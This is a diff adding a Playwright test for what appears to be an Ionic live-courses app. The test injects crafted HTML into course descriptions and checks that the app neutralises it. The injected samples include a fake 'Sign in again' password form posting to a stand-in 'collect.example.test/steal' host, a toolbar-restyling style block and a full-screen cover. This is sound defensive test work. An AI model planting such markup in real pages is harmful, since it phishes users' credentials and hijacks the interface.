@@ -2,7 +2,7 @@ import assert from 'node:assert/strict';
 import { readdirSync, readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { describe, it } from 'node:test';
-import type { Page } from 'playwright-core';
+import type { BrowserContext, Page } from 'playwright-core';
 import { DIST } from '../tools/serve-static';
 import { assertAccessible } from './axe';
 import { browserSuite } from './harness';
@@ -115,6 +115,79 @@ const AUDIENCE_JOIN = {
   scenario: { mode: 'LiveStreaming', config: { role: 'Audience' } },
   showPreJoinView: false,
 };
+
+/** A 1 × 1 PNG, the outside picture's answer. */
+const PIXEL = Buffer.from(
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
+  'base64',
+);
+
+/** Markup that, shown as it is, restyles the app, phishes, covers the screen or navigates the app away. */
+const RESTYLE = '<style>ion-toolbar{--background:#ff0000}body::after{content:"Banner";position:fixed;inset:0}</style>';
+const CRAFTED = {
+  short_description: `<p>Before the class</p>${RESTYLE}<p><a class="outside-link" href="https://outside.example.test/card">Read more</a></p>`,
+  description:
+    `<p>Before the class</p>${RESTYLE}` +
+    '<form action="https://collect.example.test/steal" method="post"><p>Sign in again</p>' +
+    '<input name="login"><input type="password" name="password"><button type="submit">Sign in</button></form>' +
+    '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:rgb(0, 0, 255)">cover</div>' +
+    '<p><img class="outside-picture" src="https://pictures.example.test/course.png" alt="Course"></p>',
+  schedule:
+    '<p><a class="outside-link" href="https://outside.example.test/schedule">Notes</a></p>' +
+    '<img class="outside-picture" src="https://pictures.example.test/schedule.png" alt="Schedule">',
+};
+
+/**
+ * Gives the course "Physics live" the crafted descriptions and answers every outside address here: pictures with a
+ * pixel, pages with a line of text. Hands back the outside requests with their referrer.
+ */
+async function craftedCourse(context: BrowserContext): Promise<{ url: string; referer?: string; method: string }[]> {
+  const outside: { url: string; referer?: string; method: string }[] = [];
+  await context.route(
+    (url) => url.hostname.endsWith('.example.test'),
+    async (route) => {
+      const request = route.request();
+      const headers = await request.allHeaders();
+      outside.push({ url: request.url(), referer: headers['referer'], method: request.method() });
+      if (request.url().endsWith('.png')) return route.fulfill({ contentType: 'image/png', body: PIXEL });
+      return route.fulfill({ contentType: 'text/html', body: '<p>Outside page</p>' });
+    },
+  );
+  await context.route(
+    (url) => url.pathname === '/api/livestream/getCourses',
+    async (route) => {
+      const res = await route.fetch();
+      const reply = (await res.json()) as { result: { data: { course_list: Record<string, unknown>[] } } };
+      const course = reply.result.data.course_list.find((c) => c['name'] === 'Physics live')!;
+      course['short_description'] = CRAFTED.short_description;
+      course['description'] = CRAFTED.description;
+      (course['schedule_info'] as Record<string, unknown>[])[0]['description'] = CRAFTED.schedule;
+      await route.fulfill({ response: res, json: reply });
+    },
+  );
+  return outside;
+}
+
+/** What a crafted box may have changed outside itself, and what of it is left inside. */
+async function boxReport(page: Page, box: string) {
+  return page.evaluate((selector) => {
+    const el = document.querySelector(selector)!;
+    const header = document.querySelector('ion-router-outlet > .ion-page:not(.ion-page-hidden) ion-header')!;
+    const h = header.getBoundingClientRect();
+    const atHeader = document.elementFromPoint(h.left + h.width / 2, h.top + h.height / 2);
+    const toolbar = header.querySelector('ion-toolbar')!;
+    const b = el.getBoundingClientRect();
+    const cover = el.querySelector('.cover')?.getBoundingClientRect();
+    return {
+      left: [...el.querySelectorAll('style, form, input, button, link, meta, base')].map((n) => n.localName),
+      toolbarRed: getComputedStyle(toolbar).getPropertyValue('--background').trim() === '#ff0000',
+      banner: getComputedStyle(document.body, '::after').content,
+      headerFree: !!atHeader && !atHeader.closest('.rich-text'),
+      coverInside:
+        !cover || (cover.top >= b.top && cover.bottom <= b.bottom && cover.left >= b.left && cover.right <= b.right),
+    };
+  }, box);
+}
 
 describe('live courses', () => {
   it('shows the courses with the company picture, then the category tree with nested accordions and leaves', async () => {
@@ -265,6 +338,67 @@ describe('live courses', () => {
         errors.filter((e) => !/\/x$/.test(e)),
         [],
       );
+    });
+  });
+
+  it('crafted descriptions stay inside their boxes: no restyling, no form, no cover, links outside the app, pictures without referrer', async () => {
+    await withPage(async (page, errors, context) => {
+      const outside = await craftedCourse(context);
+      await liveCourses(page, 'teacher');
+      const card = courseCard(page, 'Physics live');
+      await card.locator('.course-short-description .outside-link').waitFor();
+      const contained = { left: [], toolbarRed: false, banner: 'none', headerFree: true, coverInside: true };
+      assert.deepEqual(await boxReport(page, 'app-course-dashboard .course-short-description'), contained);
+
+      // A tapped link opens outside the app; the app stays on its screen (the card's own tap does not follow).
+      const tapped = [
+        ['card', () => card.locator('.outside-link').click(), '/course-dashboard'],
+        ['schedule', () => page.locator('app-schedule-details .outside-link').click(), '/schedule-details'],
+      ] as const;
+      const opened: string[] = [];
+      const follow = async ([, tap, path]: (typeof tapped)[number]) => {
+        const tab = context.waitForEvent('page');
+        await tap();
+        const other = await tab;
+        await other.waitForLoadState();
+        opened.push(other.url());
+        assert.equal(await other.evaluate(() => window.opener), null);
+        await other.close();
+        assert.equal(new URL(page.url()).pathname, path);
+      };
+      await follow(tapped[0]);
+
+      await card.click();
+      await shown(page, 'app-course-details');
+      const picture = page.locator('app-course-details .course-description .outside-picture');
+      await picture.waitFor();
+      await page.waitForFunction(
+        () => (document.querySelector('app-course-details .outside-picture') as HTMLImageElement | null)?.complete,
+      );
+      assert.equal(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth), 1);
+      assert.deepEqual(await boxReport(page, 'app-course-details .course-description'), contained);
+      assert.equal(await page.locator('input[type="password"]').count(), 0);
+
+      const details = page.locator('app-course-details');
+      await details.locator('ion-segment-button[value="schedule"]').click();
+      await details.locator('.schedule-row').first().click();
+      await shown(page, 'app-schedule-details');
+      await page.locator('app-schedule-details .outside-picture').waitFor();
+      assert.deepEqual(await boxReport(page, 'app-schedule-details .schedule-description'), contained);
+      await follow(tapped[1]);
+
+      assert.deepEqual(opened, ['https://outside.example.test/card', 'https://outside.example.test/schedule']);
+      // Nothing was posted; the pictures and the opened pages were asked for without the app's address.
+      assert.deepEqual(
+        outside.map((r) => [r.method, new URL(r.url).pathname, r.referer]),
+        [
+          ['GET', '/card', undefined],
+          ['GET', '/course.png', undefined],
+          ['GET', '/schedule.png', undefined],
+          ['GET', '/schedule', undefined],
+        ],
+      );
+      assert.deepEqual(errors, []);
     });
   });
 
